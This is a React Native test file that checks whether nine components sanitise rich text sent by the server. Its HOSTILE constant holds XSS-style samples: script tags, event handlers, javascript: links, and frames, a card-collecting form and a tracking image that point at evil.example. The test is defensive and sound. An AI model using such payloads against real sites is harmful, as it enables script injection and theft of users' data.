// Every rich text from the server is drawn cleaned, wherever it shows: the
// same hostile text through each component that draws server HTML.
import { fireEvent, screen } from '@testing-library/react-native';
import type { ReactElement } from 'react';
import { useForm } from 'react-hook-form';
import type { NotificationItem } from '../../api/records/messaging';
import { TasksDataTypeEnum } from '../../api/records/tasks';
import { EventDescription } from '../../events/detail/EventDescription';
import { MessageCard } from '../../feed/carousels/MessageCard';
import { Notice } from '../../feed/polls/Notice';
import { MediaHtml } from '../../media/core/MediaHtml';
import { SermonHtml } from '../../media/sermons/SermonHtml';
import { ChannelDetailsScreen } from '../../messaging/channels/ChannelDetailsScreen';
import { ROUTES } from '../../base/routes';
import WelcomeHtml from '../../shell/welcome/WelcomeHtml';
import { QuestionsCard } from '../../tasks/keywords/QuestionsCard';
import { AnswerCard } from '../../tasks/profile/AnswerCard';
import { fakeBrowser } from '../../test/fakes/browser';
import { renderWithApp, type AppRenderOptions } from '../../test/renderWithApp';
import { json, withRecordingApp } from '../../test/withRecordingApp';

const HOSTILE = [
  '<p onclick="steal()" style="color: #123456">Hello <b>friends</b></p>',
  '<script>steal()</script><style>p { color: red }</style>',
  '<iframe src="https://evil.example/frame"></iframe><object data="https://evil.example/x.swf"></object>',
  '<form action="https://evil.example/"><input name="card"><button>Send card</button></form>',
  '<p><a href="javascript:steal()">Bad link</a> and <a href="https://qarvo.church/give">Good link</a></p>',
  '<img src="http://evil.example/track.png" width="20" height="20">',
].join('');

type Drawn = { props?: Record<string, unknown>; children?: (Drawn | string)[] | null } | string | null;

/** The values of a style or a picture source, flattened. */
const leaves = (value: unknown): string => {
  if (typeof value === 'string' || typeof value === 'number') return `${value} `;
  if (Array.isArray(value)) return value.map(leaves).join('');
  if (value && typeof value === 'object' && Object.getPrototypeOf(value) === Object.prototype) return Object.values(value).map(leaves).join('');
  return '';
};

/** What the drawn tree shows: its words, its styles and the addresses of its pictures. */
function drawnTexts(node: Drawn | Drawn[]): string {
  if (Array.isArray(node)) return node.map(drawnTexts).join('');
  if (node === null) return '';
  if (typeof node === 'string') return `${node} `;
  const { style, source, src } = node.props ?? {};
  return leaves([style, source, src]) + (node.children ?? []).map(drawnTexts).join('');
}

const harness = withRecordingApp((req) => {
  if (req.url === '/api/v1/Channels/7') return json({ id: 7, name: 'Worship', category: 'Music', description: HOSTILE, totalFollower: 3, isFollowed: false });
  return json({});
});

function Questions() {
  const form = useForm();
  return <QuestionsCard keywords={[{ keywordId: 1, keywordExtraValues: [{ keywordExtraValueId: 11, name: HOSTILE, dataType: TasksDataTypeEnum.INSTRUCTIONS }] }]} form={form} required={false} />;
}

const message: NotificationItem = { id: 1, notificationId: 1, title: 'Notice', content: HOSTILE, createdDate: '2026-12-01T10:00:00' };
const session = { accessToken: 'PIN eA==', deviceId: 'd' };

const components: [string, () => ReactElement, AppRenderOptions?][] = [
  ['EventDescription', () => <EventDescription html={HOSTILE} horizontalPadding={16} />],
  ['SermonHtml', () => <SermonHtml html={HOSTILE} />],
  ['MediaHtml', () => <MediaHtml html={HOSTILE} />],
  ['WelcomeHtml', () => <WelcomeHtml html={HOSTILE} contentWidth={320} baseStyle={{ fontSize: 14 }} />],
  ['ChannelDetailsScreen', () => <ChannelDetailsScreen />, { navigation: { routes: [{ name: ROUTES.CHANNEL, params: { id: 7 } }] } }],
  ['MessageCard', () => <MessageCard message={message} />],
  ['Notice', () => <Notice messageText={HOSTILE} screen="poll" />],
  ['QuestionsCard', () => <Questions />],
  ['AnswerCard', () => <AnswerCard taskAnswers={[{ answerId: 1, question: HOSTILE, answer: null, dataType: TasksDataTypeEnum.INSTRUCTIONS, extraValue: [] }]} />],
];

describe.each(components)('%s draws server HTML cleaned', (_name, draw, options) => {
  it('without scripts, styles, frames, objects, forms, handlers, unsafe links or outside plain-http pictures', async () => {
    harness.app = await renderWithApp(draw(), { session, ...options });
    expect(await screen.findByText(/Hello/, {}, { timeout: 5000 })).toBeTruthy();
    const drawn = drawnTexts(harness.app.view.toJSON() as Drawn | Drawn[]);
    // Markup that stays: formatting and inline styles.
    expect(screen.getByText('friends')).toBeTruthy();
    expect(drawn).toContain('#123456');
    // The outside plain-http picture is neither drawn nor loaded.
    expect(screen.queryAllByRole('image')).toEqual([]);
    // Nothing of what was dropped is drawn or loaded.
    expect(drawn).not.toMatch(/steal|evil\.example|Send card|color: red/);

    fireEvent.press(screen.getByText('Bad link'));
    fireEvent.press(screen.getByText('Good link'));
    await new Promise((resolve) => setTimeout(resolve, 0));
    expect(fakeBrowser.opened()).toEqual(['https://qarvo.church/give']);
  });
});
